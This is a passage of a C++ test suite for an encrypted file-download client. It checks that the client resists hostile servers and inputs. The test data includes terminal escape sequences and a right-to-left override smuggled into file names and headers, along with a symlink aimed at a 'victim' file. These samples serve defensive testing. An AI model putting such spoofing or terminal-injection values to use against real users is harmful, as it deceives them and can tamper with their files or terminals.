      {"binary plaintext", std::string("\x00\xff\x01 bin", 6), legacy + std::string("\x00\xff\x01 bin", 6), "", "",
       0},
      // Names that cannot be file names here are saved under the identifier.
      {"NUL in name is dropped", client::EncodePayload({std::string("a\0b", 3), "z"}), done + "downloaded_ab\n",
       "downloaded_ab", "z", 0},
      {"300-character name", client::EncodePayload({std::string(300, 'n'), "long"}),
       done + "downloaded_" + kId + "\n", std::string("downloaded_") + kId, "long", 0},
      {"245-character name", client::EncodePayload({std::string(244, 'n'), "fits"}),
       done + "downloaded_" + std::string(244, 'n') + "\n", "downloaded_" + std::string(244, 'n'), "fits", 0},
      // Control and format characters leave the name; the line shows the name as saved.
      {"escapes in name", client::EncodePayload({"\x1b[2J\x1b]0;title\x07.txt", "e"}),
       done + "downloaded_[2J]0;title.txt\n", "downloaded_[2J]0;title.txt", "e", 0},
      {"C1 control in name", client::EncodePayload({"a\xc2\x9b" "2Jb", "c"}), done + "downloaded_a2Jb\n",
       "downloaded_a2Jb", "c", 0},
      {"right-to-left override", client::EncodePayload({"invoice\xe2\x80\xaegpj.exe", "r"}),
       done + "downloaded_invoicegpj.exe\n", "downloaded_invoicegpj.exe", "r", 0},
  };
  for (const auto& c : cases) {
    TempDir dir;
    Sealed s = Seal(c.plaintext);
    PeerServer server(Serving(s.envelope));
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, c.status) << c.name;
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
                         c.tail)
        << c.name;
    std::vector<std::string> want_files;
    if (!c.saved_as.empty()) want_files.push_back(c.saved_as);
    EXPECT_EQ(ListDir(dir.path()), want_files) << c.name;
    if (!c.saved_as.empty()) {
      EXPECT_EQ(ReadFile(dir.File(c.saved_as)), c.saved) << c.name;
    }
  }
}

// Every row of the table the page is tested with too, through the binary.
TEST(GetRunTest, NamesOfTheSharedTableAreSavedAsItSays) {
  simdjson::dom::parser parser;
  simdjson::dom::element root;
  ASSERT_EQ(parser.load(std::string(OMBRIX_TESTDATA) + "/safe_names.json").get(root), simdjson::SUCCESS);
  simdjson::dom::array rows;
  ASSERT_EQ(root.get(rows), simdjson::SUCCESS);
  size_t count = 0;
  for (simdjson::dom::element row : rows) {
    std::string_view input, saved;
    ASSERT_EQ(row["input"].get(input), simdjson::SUCCESS);
    ASSERT_EQ(row["saved"].get(saved), simdjson::SUCCESS);
    ++count;
    TempDir dir;
    Sealed s = Seal(client::EncodePayload({std::string(input), "d"}));
    PeerServer server(Serving(s.envelope));
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    const std::string name = "downloaded_" + std::string(saved);
    EXPECT_EQ(r.status, 0) << name;
    EXPECT_EQ(r.out.substr(r.out.rfind("[SUCCESS]")), "[SUCCESS] Saved as: " + name + "\n") << name;
    EXPECT_EQ(ListDir(dir.path()), std::vector<std::string>{name}) << name;
    EXPECT_EQ(ReadFile(dir.File(name)), "d") << name;
  }
  EXPECT_GE(count, 20u);
}

// The old contents are longer than the new, so writing over them without truncating would leave a
// visible tail. Mode 0600 differs from what a new file would get under the usual mask, which shows
// that the mode was carried over.
TEST(GetRunTest, ExistingFileIsOverwrittenAndKeepsItsMode) {
  TempDir dir;
  WriteFile(dir.File("downloaded_x.txt"), "old contents that are longer");
  chmod(dir.File("downloaded_x.txt").c_str(), 0600);
  Sealed s = Seal(client::EncodePayload({"x.txt", "new"}));
  PeerServer server(Serving(s.envelope));
  RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(ReadFile(dir.File("downloaded_x.txt")), "new");
  struct stat st;
  ASSERT_EQ(stat(dir.File("downloaded_x.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
}

TEST(GetRunTest, OutputThatCannotBeWritten) {
  TempDir dir;
  // A directory with the output's name cannot be replaced by a file. Decryption has succeeded by
  // then, so "Done." precedes the error and the status is still 1.
  mkdir(dir.File("downloaded_x.txt").c_str(), 0755);
  Sealed s = Seal(client::EncodePayload({"x.txt", "new"}));
  PeerServer server(Serving(s.envelope));
  RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
                       "Decrypting... Done.\nError writing file: open downloaded_x.txt: is a directory\n");
}

TEST(GetRunTest, BodiesThatDoNotOpen) {
  Sealed s = Seal(client::EncodePayload({"x.txt", RandomBytes(5000, 5)}));
  const std::string failed = "Decrypting... \nError: Decryption failed. Incorrect key?\n";
  {
    // An empty item counts against the assumed total and is too short to open.
    TempDir dir;
    PeerServer server(Serving(""));
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + Bar(0, kAssumedTotal) + failed);
  }
  {
    // Not an envelope at all.
    TempDir dir;
    PeerServer server(Serving("this is <html>, not an envelope"));
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, 1);
    // The text served is 31 bytes long. It downloads normally with full bars, and fails only when
    // it is opened, with the same message as a wrong key.
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + DownloadBars(31, true) + failed);
  }
}

TEST(GetRunTest, RedirectsAndProxy) {
  Sealed s = Seal(client::EncodePayload({"r.txt", "redirected"}));
  const std::string ok = "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
                         "Decrypting... Done.\n\n[SUCCESS] Saved as: downloaded_r.txt\n";
  for (const std::string status : {"301 Moved Permanently", "302 Found", "303 See Other", "307 Temporary Redirect",
                                   "308 Permanent Redirect"}) {
    TempDir dir;
    PeerServer server([&](const SeenRequest& req) {
      // The relative target resolves against /download/<id>: ".." drops "download", which gives
      // /items/it. The body "moved" must not show up in the progress, as the expected output has
      // bars for the envelope alone.
      if (req.target.rfind("/download/", 0) == 0) return Reply(status, "moved", "Location: ../items/it\r\n");
      return Reply("200 OK", s.envelope);
    });
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, 0) << status;
    EXPECT_EQ(r.out, ok) << status;
    auto seen = server.Requests();
    ASSERT_EQ(seen.size(), 2u) << status;
    EXPECT_EQ(seen[1].RequestLine(), "GET /items/it HTTP/1.1") << status;
  }
  TempDir dir;
  PeerServer proxy(Serving(s.envelope));
  // Without a port in the address, the request line sent to the proxy has none either.
  RunResult r = Get(dir.path(), "http://drop.example.invalid", kId, s.key_text, {"HTTP_PROXY=" + proxy.Url()});
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out, ok);
  auto seen = proxy.Requests();
  ASSERT_EQ(seen.size(), 1u);
  EXPECT_EQ(seen[0].RequestLine(), std::string("GET http://drop.example.invalid/download/") + kId + " HTTP/1.1");
}


// ---------------------------------------------------------------------------
// Get against hostile servers: bounded, honest about broken transfers.

std::string HeadWithLength(int64_t length) {
  // Only the head, with whatever length the test claims. Callers append a body that is shorter
  // than announced, which is how the cut and oversized transfers are made.
  return "HTTP/1.1 200 OK\r\nContent-Length: " + std::to_string(length) + "\r\nConnection: close\r\n\r\n";
}

TEST(GetHostileServerTest, EndlessBodyStopsAtTheLimit) {
  // 32 MiB, or 33554432 bytes. The endless servers send 64 KiB of data at a time, so 512 pieces
  // reach the limit exactly.
  constexpr int64_t kLimit = 32 * 1024 * 1024;
  struct Case {
    std::string name, head;
  } cases[] = {
      {"endless chunked body", "HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n"},
      {"endless body without a length", "HTTP/1.1 200 OK\r\nConnection: close\r\n\r\n"},
  };
  for (const auto& c : cases) {
    TempDir dir;
    PeerServerOptions o;
    o.after = PeerServerOptions::After::kEndless;
    // One chunk of 64 KiB, written again and again: a body that never ends.
    o.endless_piece = c.name.find("chunked") != std::string::npos ? "10000\r\n" + std::string(65536, 'A') + "\r\n"
                                                                 : std::string(65536, 'A');
    PeerServer server([&](const SeenRequest&) { return c.head; }, o);
    RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
    EXPECT_EQ(r.status, 1) << c.name;
    // The bar goes as far as the limit and no further.
    std::string want = "Connecting to Dead Drop...\n" + DownloadBars(kLimit, false) + "\nError: Reply too large.\n";
    // EXPECT_EQ would print both texts in full, and the bars for 32 MiB make them long. The
    // message gives the first differing position instead; mismatch with four iterators stops at
    // the shorter text, so an output that was cut off is handled as well.
    EXPECT_TRUE(r.out == want) << c.name << ": differs at byte "
                               << std::mismatch(r.out.begin(), r.out.end(), want.begin(), want.end()).first -
                                      r.out.begin()
                               << " of " << r.out.size() << " (" << want.size() << " expected)";
    EXPECT_TRUE(ListDir(dir.path()).empty()) << c.name;
  }
  // A length above the limit is refused before the body is read.
  TempDir dir;
  PeerServer server([&](const SeenRequest&) { return HeadWithLength(kLimit + 1) + "AAAA"; });
  RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
  EXPECT_EQ(r.status, 1);
  // The bar is drawn once at zero with the announced total, and then the run ends. The 4 bytes
  // that were sent do not count.
  EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + Bar(0, kLimit + 1) + "\nError: Reply too large.\n");
}

// The three ways a body can break each need their own cause: fewer bytes than announced, chunks
// without the closing one, and a reset connection. None may pass for a decryption failure, which
// would make the user doubt a good key.
TEST(GetHostileServerTest, BrokenTransfersAreConnectionErrors) {
  Sealed s = Seal(client::EncodePayload({"x.txt", RandomBytes(5000, 5)}));
  const int64_t length = static_cast<int64_t>(s.envelope.size());
  const std::string half = s.envelope.substr(0, s.envelope.size() / 2);
  // The bar must stop at the bytes that really arrived. The chunked case shows the same number
  // against the assumed total, having no announced length.
  const int64_t got = static_cast<int64_t>(half.size());
  struct Case {
    std::string name, reply;
    PeerServerOptions::After after;
    std::string bar, cause;
  } cases[] = {
      {"cut before its length", HeadWithLength(length) + half, PeerServerOptions::After::kClose, Bar(got, length),
       "connection closed after " + std::to_string(got) + " of " + std::to_string(length) + " bytes of the body"},
      {"chunked, cut before the last chunk",
       "HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n" +
           [&] {
             char size[16];
             // %zx writes the size in hexadecimal, as chunk headers need. No closing chunk
             // follows, so the client can tell that the body is incomplete.
             std::snprintf(size, sizeof size, "%zx\r\n", half.size());
             return size + half + "\r\n";
           }(),
       PeerServerOptions::After::kClose, Bar(got, kAssumedTotal), "connection closed before the end of the body"},
      {"reset during the body", HeadWithLength(length) + half, PeerServerOptions::After::kReset, Bar(got, length),
       "read: connection reset by peer"},
  };
  for (const auto& c : cases) {
    TempDir dir;
    PeerServer server([&](const SeenRequest&) { return c.reply; }, {.after = c.after});
    std::string url = server.Url() + "/download/" + kId;
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, 1) << c.name;
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + c.bar + "\nConnection error: Get \"" + url + "\": " + c.cause +
                         "\n")
        << c.name;
    // Half an envelope was received, and nothing of it may be left in the directory.
    EXPECT_TRUE(ListDir(dir.path()).empty()) << c.name;
  }
}

TEST(GetHostileServerTest, SilenceEndsTheTransfer) {
  // The limit of 60 s is shortened to one second for the test.
  const std::vector<std::string> env = {"OMBRIX_GET_STALL_MS=1000"};
  Sealed s = Seal(client::EncodePayload({"x.txt", "data"}));
  const int64_t length = static_cast<int64_t>(s.envelope.size());
  {
    // Headers and part of the body, then nothing.
    TempDir dir;
    PeerServer server([&](const SeenRequest&) { return HeadWithLength(length) + s.envelope.substr(0, 10); },
                      {.after = PeerServerOptions::After::kHoldOpen});
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text, env);
    EXPECT_EQ(r.status, 1);
    // The bar stays at the 10 bytes received, and the error starts on a new line below it. In the
    // next case no head arrives, so no bar is drawn and there is no blank line.
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + Bar(10, length) + "\nConnection error: Get \"" + server.Url() +
                         "/download/" + kId + "\": no data received for 1 second\n");
  }
  {
    // Not even a head.
    TempDir dir;
    // An empty reply on a connection that is held open: connecting works, and then nothing comes.
    // The limit therefore has to cover the wait for the head as well.
    PeerServer server([&](const SeenRequest&) { return std::string(); },
                      {.after = PeerServerOptions::After::kHoldOpen});
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text, env);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "Connecting to Dead Drop...\nConnection error: Get \"" + server.Url() + "/download/" + kId +
                         "\": no data received for 1 second\n");
  }
  {
    // A slow body that keeps coming is not silence.
    TempDir dir;
    // Sends the body in pieces of 20 bytes. The limit applies to a gap between arrivals.
    PeerServer server(Serving(s.envelope), {.segment = 20});
    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text, env);
    EXPECT_EQ(r.status, 0) << r.out;
  }
}

// ---------------------------------------------------------------------------
// The key proof and the key on standard input.

TEST(GetKeyProofTest, ProofGoesToTheNamedOriginOnly) {
  Sealed s = Seal(client::EncodePayload({"p.txt", "proof"}));
  auto [key, kst] = crypto::ParseKeyText(s.key_text);
  ASSERT_TRUE(kst.ok());
  // Computed by Derive from the same key, so the header is checked against a second derivation and
  // not against the client's own.
  const std::string proof = Derive(key).proof;
  PeerServer elsewhere(Serving(s.envelope));
  // Same origin: a path of its own; other origins: another port, another host name.
  for (const std::string& target : {std::string("/items/it"), elsewhere.Url("/items/it"),
                                   "http://localhost:" + std::to_string(elsewhere.port()) + "/items/it"}) {
    TempDir dir;
    PeerServer origin([&](const SeenRequest& req) {
      if (req.target.rfind("/download/", 0) == 0) return Reply("302 Found", "", "Location: " + target + "\r\n");
      return Reply("200 OK", s.envelope);
    });
    // `elsewhere` serves all three targets and its list keeps growing, so the check compares with
    // the count before the run. `origin` is new in each round and starts empty.
    size_t before = elsewhere.Requests().size();
    RunResult r = Get(dir.path(), origin.Url(), kId, s.key_text);
    EXPECT_EQ(r.status, 0) << target << "\n" << r.out;
    auto first = origin.Requests();
    ASSERT_GE(first.size(), 1u) << target;
    EXPECT_EQ(first[0].Header("Ombrix-Proof"), proof) << target;
    // A target that starts with '/' stays on the origin, where the followed request must carry the
    // proof again. For the other targets the redirect is followed and the download succeeds, but
    // the header has to be dropped, or a redirect could pass the proof to another server.
    if (target[0] == '/') {
      ASSERT_EQ(first.size(), 2u);
      EXPECT_EQ(first[1].Header("Ombrix-Proof"), proof) << target;
    } else {
      auto other = elsewhere.Requests();
      ASSERT_EQ(other.size(), before + 1) << target;
      EXPECT_FALSE(other.back().Has("Ombrix-Proof")) << target;
    }
  }
}

// "-key -" reads the key from standard input. Blanks and a CRLF around it are removed, whereas a
// key given as an argument with a leading or trailing space is refused. The first line counts even
// if it is empty: a good key on the second line does not help.
TEST(GetKeyProofTest, KeyFromStandardInput) {
  Sealed s = Seal(client::EncodePayload({"in.txt", "from stdin"}));
  const std::string invalid = "Error: Invalid key format.\n";
  const std::string ok = "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
                         "Decrypting... Done.\n\n[SUCCESS] Saved as: downloaded_in.txt\n";
  struct Case {
    std::string name, input, out;
  } cases[] = {
      {"a line", s.key_text + "\n", ok},
      {"no line end", s.key_text, ok},
      {"spaces and CRLF around it", "  \t" + s.key_text + " \r\n", ok},
      {"only the first line counts", s.key_text + "\nsomething else\n", ok},
      {"nothing", "", invalid},
      {"an empty line", "\n" + s.key_text + "\n", invalid},
      {"not a key", "hunter2\n", invalid},
  };
  for (const auto& c : cases) {
    TempDir dir;
    PeerServer server(Serving(s.envelope));
    RunOptions o;
    o.cwd = dir.path();
    o.stdin_data = c.input;
    RunResult r = RunProcess({Binary(), "get", "-id", kId, "-key", "-", "-host", server.Url()}, o);
    // The expected output also tells success from failure, so the status and the number of
    // requests follow from it. An invalid key ends the run before any request.
    EXPECT_EQ(r.status, c.out == ok ? 0 : 1) << c.name;
    EXPECT_EQ(r.out, c.out) << c.name;
    EXPECT_EQ(server.Requests().size(), c.out == ok ? 1u : 0u) << c.name;
  }
}

// ---------------------------------------------------------------------------
// Saving: the old file survives every failure, links are not followed.

class GetSaveTest : public ::testing::Test {
 protected:
  // Seals a payload, serves it and runs get in dir_. `prefix` goes before the command line, so the
  // client can be started through another program, as the file-size test does with a shell. The
  // server lives until the run has ended.
  RunResult Fetch(const std::string& name, const std::string& data, std::vector<std::string> prefix = {}) {
    Sealed s = Seal(client::EncodePayload({name, data}));
    PeerServer server(Serving(s.envelope));
    std::vector<std::string> args = std::move(prefix);
    for (const std::string& a : {Binary(), std::string("get"), std::string("-id"), std::string(kId),
                                 std::string("-key"), s.key_text, std::string("-host"), server.Url()}) {
      args.push_back(a);
    }
    RunOptions o;
    o.cwd = dir_.path();
    return RunProcess(args, o);
  }
  // lstat does not follow links, so a symbolic link is reported as a link and cannot pass for the
  // regular file it points to.
  mode_t Mode(const std::string& name) {
    struct stat st;
    EXPECT_EQ(lstat(dir_.File(name).c_str(), &st), 0) << name;
    return st.st_mode;
  }
  // Shared by the runs within one test, so a second Fetch finds the file left by the first. Each
  // test gets a new one.
  TempDir dir_;
};

// Writing through the link would change a file outside the directory. The link itself has to give
// way to a new regular file, so both sides are checked: the target's contents and the type of the
// entry.
TEST_F(GetSaveTest, SymbolicLinkIsReplacedAndItsTargetUntouched) {
  TempDir elsewhere;
  WriteFile(elsewhere.File("victim"), "precious");
  ASSERT_EQ(symlink(elsewhere.File("victim").c_str(), dir_.File("downloaded_l.txt").c_str()), 0);
  RunResult r = Fetch("l.txt", "new");
  EXPECT_EQ(r.status, 0) << r.out;
  EXPECT_EQ(ReadFile(elsewhere.File("victim")), "precious");
  EXPECT_TRUE(S_ISREG(Mode("downloaded_l.txt")));
  EXPECT_EQ(ReadFile(dir_.File("downloaded_l.txt")), "new");
  EXPECT_EQ(ListDir(dir_.path()), std::vector<std::string>{"downloaded_l.txt"});
}

TEST_F(GetSaveTest, NewFileTakesTheMaskAndAnOldOneKeepsItsMode) {
  // Set before the run because the child inherits it, and restored before the checks so that a
  // failure cannot leave it behind for later tests. 0666 without the bits of 027 is 0640.
  mode_t old_mask = umask(027);
  RunResult r = Fetch("m.txt", "masked");
  umask(old_mask);
  EXPECT_EQ(r.status, 0) << r.out;
  EXPECT_EQ(Mode("downloaded_m.txt") & 07777, 0640u);
  // 0444 belongs here because replacing an entry needs write permission on the directory, not on
  // the file. The contents change with each mode (0600 is written as "384"), so a run that left
  // the old file in place would be noticed.
  for (mode_t mode : {0600, 0755, 0444}) {
    chmod(dir_.File("downloaded_m.txt").c_str(), mode);
    RunResult again = Fetch("m.txt", "replaced " + std::to_string(mode));
    EXPECT_EQ(again.status, 0) << again.out;
    EXPECT_EQ(Mode("downloaded_m.txt") & 07777, mode);
    EXPECT_EQ(ReadFile(dir_.File("downloaded_m.txt")), "replaced " + std::to_string(mode));
  }
  EXPECT_EQ(ListDir(dir_.path()), std::vector<std::string>{"downloaded_m.txt"});
}

TEST_F(GetSaveTest, FailedWriteLeavesTheOldFileAndNoTemporary) {
  WriteFile(dir_.File("downloaded_f.txt"), "old content");
  // A file-size limit of 8 KiB makes the write of 64 KiB fail part way.
  RunResult r = Fetch("f.txt", RandomBytes(65536, 4), {"/bin/sh", "-c", "trap '' XFSZ; ulimit -f 16; exec \"$@\"", "sh"});
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.out.find("Decrypting... Done.\nError writing file: write downloaded_f.txt: file too large\n"),
            std::string::npos)
      << r.out;
  // The old contents can survive only if the output name is left alone until the new data is
  // completely written. The directory listing then shows that the partial data was removed.
  EXPECT_EQ(ReadFile(dir_.File("downloaded_f.txt")), "old content");
  EXPECT_EQ(ListDir(dir_.path()), std::vector<std::string>{"downloaded_f.txt"});
}

// ---------------------------------------------------------------------------
// Outside text in error lines and on a terminal.

TEST(GetShownTextTest, LocationAndIdentifierAreShownEscaped) {
  TempDir dir;
  // The brackets do not hold a valid IPv6 address, so the Location cannot be parsed and the error
  // quotes it. That puts bytes chosen by the server into the client's output.
  PeerServer server([](const SeenRequest&) { return Reply("302 Found", "", "Location: http://[\x1b[2J]/\r\n"); });
  RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, "Connecting to Dead Drop...\nConnection error: Get \"" + server.Url() + "/download/" + kId +
                       "\": failed to parse Location header \"http://[\\x1b[2J]/\"\n");
  // The identifier as the user typed it is quoted in the line too.
  RunResult rid = Get(dir.path(), server.Url(), "id\x1b[31m", kAnyKey);
  EXPECT_EQ(rid.status, 1);
  // Compares up to the end of the quoted address and leaves the cause open. The search for ESC
  // afterwards covers the whole output, including that cause.
  EXPECT_EQ(rid.out.substr(0, rid.out.find("\": ")), "Connecting to Dead Drop...\nConnection error: Get \"" +
                                                        server.Url() + "/download/id\\x1b[31m");
  EXPECT_EQ(rid.out.find('\x1b'), std::string::npos) << rid.out;
}

// Runs `args` with a pseudo-terminal as its standard output and returns what
// it wrote there (output post-processing off, so bytes arrive as written).
std::string RunOnTerminal(const std::vector<std::string>& args, const std::string& cwd) {
  int master = -1;
  // The child gets the new terminal as standard input, output and error, so the returned text
  // would hold error output too.
  pid_t pid = forkpty(&master, nullptr, nullptr, nullptr);
  if (pid == 0) {
    termios t;
    tcgetattr(STDOUT_FILENO, &t);
    // Raw mode turns off output processing, which would otherwise send each line feed as CR LF and
    // break the byte comparison. It is set before execv, so it holds from the client's first byte.
    cfmakeraw(&t);
    tcsetattr(STDOUT_FILENO, TCSANOW, &t);
    // _exit leaves the child without running the exit handlers and buffer flushes that belong to
    // the test process it was copied from.
    if (chdir(cwd.c_str()) != 0) _exit(127);
    std::vector<char*> argv;
    // execv takes pointers to non-const characters but does not change them. The strings in `args`
    // outlive the call, so the pointers stay valid.
    for (const auto& a : args) argv.push_back(const_cast<char*>(a.c_str()));
    argv.push_back(nullptr);
    execv(argv[0], argv.data());
    _exit(127);
  }
  std::string out;
  char buf[4096];
  for (;;) {
    pollfd p{master, POLLIN, 0};
    // Waits up to 20 seconds for each new piece of output, so a client that hangs ends the loop
    // instead of blocking the whole test run.
    if (poll(&p, 1, 20000) <= 0) break;
    ssize_t n = read(master, buf, sizeof buf);
    if (n <= 0) break;  // EIO once the child has closed the terminal
    out.append(buf, static_cast<size_t>(n));
  }
  // Closed before waiting: when the loop ended on the timeout, closing this side hangs up the
  // terminal, which by default ends a client that is still running. The wait then collects the
  // child so that no zombie stays behind.
  close(master);
  int status = 0;
  waitpid(pid, &status, 0);
  return out;
}

// On a terminal the bar also shows the bytes, the total, the rate and the
// time left; piped, every drawing is the bare one (the tests above).
TEST(SendRunTest, ProgressOnATerminalShowsSizesAndRate) {
  TempDir dir;
  const std::string data = RandomBytes(2 << 20, 8);
  WriteFile(dir.File("big.bin"), data);
  PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
  const std::string out =
      RunOnTerminal({Binary(), "send", "-file", "big.bin", "-host", server.Url()}, dir.path());
  const int64_t length = EnvelopeLength("big.bin", data);
  const std::string total = "3.6 MiB";  // the envelope text, about 1.78 times the file
  ASSERT_EQ(client::HumanBytes(length), total);
  const std::regex drawing(
      "\r\x1b\\[36mProgress: "
      R"(\[[=-]{20}\] [0-9]+\.[0-9]{2}%  [0-9.]+ (B|KiB|MiB) / 3\.6 MiB(  [0-9.]+ (B|KiB|MiB|GiB)/s(  [0-9hms]+ left)?)?)"
      "\x1b\\[0m\x1b\\[K\n?");
  const std::string head = SendHead("big.bin");
  ASSERT_EQ(out.compare(0, head.size(), head), 0) << out;
  std::string rest = out.substr(head.size());
  size_t drawings = 0;
  std::smatch m;
  while (std::regex_search(rest, m, drawing, std::regex_constants::match_continuous)) {
    ++drawings;
    rest = m.suffix();
  }
  EXPECT_GE(drawings, 2u);
  // Never more drawings than reads (one per 32 KiB, and the end).
  EXPECT_LE(drawings, static_cast<size_t>(length / kPiece + 2));
  EXPECT_EQ(rest.rfind("\n[SECURE DROP CREATED]\n", 0), 0u) << rest;
  EXPECT_NE(out.find("] 100.00%  " + total + " / " + total), std::string::npos) << out;
}

TEST(GetShownTextTest, LegacyTextIsRawInAPipeAndEscapedOnATerminal) {
  const std::string text = "line one\n\ttabbed \x1b]0;title\x07\x1b[2J\rend\n";
  Sealed s = Seal(text);
  const std::string head = "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
                           "Decrypting... \nWarning: Legacy text format detected.\n";
  TempDir dir;
  {
    PeerServer server(Serving(s.envelope));
    RunResult piped = Get(dir.path(), server.Url(), kId, s.key_text);
    EXPECT_EQ(piped.status, 0);
    EXPECT_EQ(piped.out, head + text);
  }
  PeerServer server(Serving(s.envelope));
  std::string shown =
      RunOnTerminal({Binary(), "get", "-id", kId, "-key", s.key_text, "-host", server.Url()}, dir.path());
  // On a terminal the bar also shows the bytes; a body in one read shows no rate.
  const std::string size = std::to_string(s.envelope.size()) + " B";
  ASSERT_LT(s.envelope.size(), 1024u);
  EXPECT_EQ(shown, "Connecting to Dead Drop...\n\r\x1b[36mProgress: [====================] 100.00%  " + size + " / " +
                       size + "\x1b[0m\x1b[K\nDecrypting... \nWarning: Legacy text format detected.\n" +
                       "line one\n\ttabbed \\x1b]0;title\\x07\\x1b[2J\\x0dend\n");
}

}  // namespace
}  // namespace ombrix::testing
